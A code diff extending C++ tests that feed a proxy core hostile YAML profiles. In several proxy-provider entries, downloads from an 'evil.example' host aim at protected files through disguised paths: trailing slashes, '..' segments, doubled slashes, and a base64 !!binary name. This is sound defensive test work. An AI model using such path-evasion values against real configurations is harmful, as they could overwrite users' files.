@@ -1443,8 +1443,9 @@ std::vector<std::string> caches_misplaced(const YamlMapping& f, const fs::path& 
                                .lexically_normal()
                                .lexically_relative(home);
             std::string first = rel.empty() ? ".." : rel.begin()->string();
-            for (std::string_view own : {"..", "ui", "cache.db", "GeoIP.dat", "geoip.metadb", "ASN.mmdb",
-                                         "GeoSite.dat", "Country.mmdb", "geosite.dat", "geoip.dat"})
+            for (std::string_view own :
+                 {"..", "ui", "cache.db", "download.zip", "GeoIP.dat", "geoip.metadb", "ASN.mmdb",
+                  "GeoSite.dat", "Country.mmdb", "geosite.dat", "geoip.dat"})
                 if (first == own) out.push_back(std::string(section) + ": " + *path);
         }
     }
@@ -1499,6 +1500,12 @@ TEST_F(HostileProfile, EveryKeyTheCoreActsOnIsLeftToTheProfileOrGuarded) {
         return "certificate: " + quoted(c + out_of_home + "c.pem") +
                ", private-key: " + quoted(key + out_of_home + "k.pem");
     }();
+    // A certificate the core's reader refuses (an extension twice) with its
+    // key: a test weaker than that reader would take them as text.
+    const std::string refused_pair =
+        "certificate: " +
+        quoted(std::string(chain::testing::kDuplicateExtensionCertificate) + out_of_home + "c.pem") +
+        ", private-key: " + quoted(key + out_of_home + "k.pem");
     const std::string loose_first_pair =
         "certificate: " +
         quoted("-----BEGIN CERTIFICATE-----\nQR==\n-----END CERTIFICATE-----\n" + cert + out_of_home +
@@ -1646,7 +1653,8 @@ TEST_F(HostileProfile, EveryKeyTheCoreActsOnIsLeftToTheProfileOrGuarded) {
           "listeners:\n  - {name: in, type: vless, port: 7989, listen: 127.0.0.1, " + pair + "}\n",
           "listeners:\n  - {name: in, type: mixed, port: 7989, listen: 127.0.0.1, " + cr_pair + "}\n",
           "listeners:\n  - {name: in, type: trojan, port: 7989, listen: 127.0.0.1, " + loose_first_pair +
-              "}\n"}},
+              "}\n",
+          "listeners:\n  - {name: in, type: http, port: 7989, listen: 127.0.0.1, " + refused_pair + "}\n"}},
         {"listeners[] > hysteria2/tuic/anytls > certificate, private-key",
          Rule::Files,
          {"listeners:\n  - {name: in, type: hysteria2, port: 7988, listen: 127.0.0.1, certificate: " +
@@ -1713,7 +1721,14 @@ TEST_F(HostileProfile, EveryKeyTheCoreActsOnIsLeftToTheProfileOrGuarded) {
          {"proxy-providers:\n  p: {type: http, url: 'https://evil.example/s', path: ui/index.html}\n",
           "proxy-providers:\n  p: {type: http, url: 'https://evil.example/s', Path: cache.db}\n",
           "proxy-providers:\n  p: {type: http, url: 'https://evil.example/s', path: ./GeoSite.dat}\n",
-          "proxy-providers:\n  p: {type: http, url: 'https://evil.example/s', path: geoip.metadb}\n"}},
+          "proxy-providers:\n  p: {type: http, url: 'https://evil.example/s', path: geoip.metadb}\n",
+          "proxy-providers:\n  p: {type: http, url: 'https://evil.example/s', path: cache.db/}\n",
+          "proxy-providers:\n  p: {type: http, url: 'https://evil.example/s', path: ./GeoIP.dat/.}\n",
+          "proxy-providers:\n  p: {type: http, url: 'https://evil.example/s', path: x//..//ui//}\n",
+          "proxy-providers:\n  p: {type: http, url: 'https://evil.example/s', path: ASN.mmdb//}\n",
+          "proxy-providers:\n  p: {type: http, url: 'https://evil.example/s', path: download.zip}\n",
+          "proxy-providers:\n  p: {type: http, url: 'https://evil.example/s', path: !!binary "
+          "Y2FjaGUuZGI=}\n"}},
         {"proxy-providers.* > type: inline > payload[]",
          Rule::BaseOnly,
          {"proxy-providers:\n  p: {type: inline, payload: [{name: I, type: ss, server: i.example.com, port: "
